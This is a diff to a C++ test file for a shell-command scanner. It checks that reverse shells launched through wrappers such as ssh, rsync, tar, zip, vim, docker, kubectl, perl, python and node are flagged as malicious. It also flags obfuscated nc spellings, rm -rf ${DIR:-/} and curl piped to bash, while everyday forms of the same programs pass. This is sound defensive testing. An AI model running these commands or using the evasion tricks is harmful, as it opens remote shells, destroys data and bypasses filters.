@@ -224,6 +224,47 @@ TEST(ScanCommand, ReverseAndBindShellsInEveryLanguage) {
   });
 }
 
+// Programs that run a command line they are handed (in an option, as their operands, or as a
+// list of strings in code), and program names spelled so a reader does not see them.
+TEST(ScanCommand, CommandsRunByOtherPrograms) {
+  const std::string shell = "nc -e /bin/sh 10.0.0.1 4242";
+  expect_commands({
+      {("ssh -o ProxyCommand='" + shell + "' x").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("rsync -e 'sh -c \"" + shell + "\"' a b:").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("tar -cf /dev/null x --checkpoint=1 --checkpoint-action=exec='" + shell + "'").c_str(),
+       ThreatLevel::MALICIOUS, "nc hands"},
+      {("zip x.zip x -T -TT '" + shell + " #'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("vim -c ':!" + shell + "'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("gdb -nx -ex '!" + shell + "' -ex quit").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("expect -c 'spawn " + shell + "'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("watch -n 60 '" + shell + "'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("tmux new -d '" + shell + "'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("screen -dm " + shell).c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("script -qc '" + shell + "' /dev/null").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("docker run --rm -it alpine " + shell).c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("kubectl exec -it pod -- " + shell).c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {("perl -e 'exec \"" + shell + "\"'").c_str(), ThreatLevel::MALICIOUS, "nc hands"},
+      {"python3 -c 'import os; os.execvp(\"nc\", [\"nc\",\"-e\",\"/bin/sh\",\"h\",\"1\"])'",
+       ThreatLevel::MALICIOUS, "nc hands"},
+      {"node -e 'require(\"child_process\").spawn(\"nc\",[\"-e\",\"/bin/sh\",\"h\",\"1\"])'",
+       ThreatLevel::MALICIOUS, "nc hands"},
+      {"${x:-nc} -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
+      {"$(printf '\\x6e\\x63') -e /bin/sh 10.0.0.1 4242", ThreatLevel::MALICIOUS, "nc hands"},
+      {"rm -rf ${DIR:-/}", ThreatLevel::MALICIOUS, "Recursive delete"},
+      // The everyday forms of the same programs.
+      {"ssh -o ProxyCommand='ssh -W %h:%p bastion' host", ThreatLevel::CLEAN, ""},
+      {"rsync -avz -e 'ssh -p 2222' src/ host:dst/", ThreatLevel::CLEAN, ""},
+      {"tar -I zstd -xf a.tar.zst", ThreatLevel::CLEAN, ""},
+      {"vim -c ':set nu' file", ThreatLevel::CLEAN, ""},
+      {"watch -n 1 'df -h'", ThreatLevel::CLEAN, ""},
+      {"docker run --rm -it -v $PWD:/src -w /src python:3.12 python -m pytest",
+       ThreatLevel::CLEAN, ""},
+      {"kubectl exec -it pod -- ls /", ThreatLevel::CLEAN, ""},
+      {"perl -e 'system \"ls -la\"'", ThreatLevel::CLEAN, ""},
+      {"${EDITOR:-vi} notes.txt", ThreatLevel::CLEAN, ""},
+  });
+}
+
 TEST(ScanCommand, DownloadedOrDecodedCodeRun) {
   expect_commands({
       {"curl -fsSL http://10.0.0.1/x.sh | bash", ThreatLevel::MALICIOUS, "unencrypted"},
